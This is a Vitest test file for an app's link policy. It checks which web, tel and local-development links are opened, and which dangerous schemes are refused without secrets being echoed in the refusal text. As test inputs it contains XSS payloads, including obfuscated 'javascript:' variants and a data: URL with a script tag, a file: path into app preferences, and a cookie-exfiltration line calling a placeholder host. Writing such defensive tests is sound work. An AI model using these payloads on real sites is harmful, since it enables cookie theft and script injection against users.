import { describe, expect, it } from "vitest";
import { checkLink, describeRefusal, type LinkKind } from "./link_policy";

const web: LinkKind[] = ["web"];
const webAndTel: LinkKind[] = ["web", "tel"];

describe("checkLink", () => {
  it.each([
    // address, allowed kinds, development, opened as (null: refused)
    ["https://t.me/velkora_academy", web, false, "https://t.me/velkora_academy"],
    ["HTTPS://Pay.Example.UZ/pay/7", web, false, "https://pay.example.uz/pay/7"],
    ["http://127.0.0.1:8786/pay/7", web, true, "http://127.0.0.1:8786/pay/7"],
    ["http://pay.example.uz/pay/7", web, false, null],
    ["tel:+998712000000", webAndTel, false, "tel:+998712000000"],
    ["tel:+998712000000", web, true, null],
    ["javascript:alert(document.cookie)", webAndTel, true, null],
    [" JavaScript:alert(1)", webAndTel, true, null],
    ["java\tscript:alert(1)", webAndTel, true, null],
    ["data:text/html,<script>alert(1)</script>", webAndTel, true, null],
    ["file:///data/data/uz.velkora.academy/shared_prefs/x.xml", webAndTel, true, null],
    ["intent://scan/#Intent;scheme=zxing;end", webAndTel, true, null],
    ["blob:https://app.example.uz/1d2c", webAndTel, true, null],
    ["mailto:info@example.uz", webAndTel, true, null],
    ["/repos/velkora/academy-app/releases/tag/v2.0.0", webAndTel, true, null],
    ["", webAndTel, true, null],
  ])("%j with %j (development %s) opens %j", (url, allow, development, opened) => {
    const verdict = checkLink(url, { allow, development });
    expect(verdict.ok ? verdict.href : null).toBe(opened);
  });

  it.each([
    ["javascript:fetch('//x.test/?c='+document.cookie)", "a javascript: address"],
    ["http://user:secret@pay.example.uz/", "a http: address"],
    ["not a link with token abc123", "not an absolute address"],
  ])("a refusal of %j names only the scheme", (url, text) => {
    const verdict = checkLink(url, { allow: webAndTel, development: false });
    expect(verdict.ok).toBe(false);
    if (!verdict.ok) expect(describeRefusal(verdict)).toBe(text);
  });
});
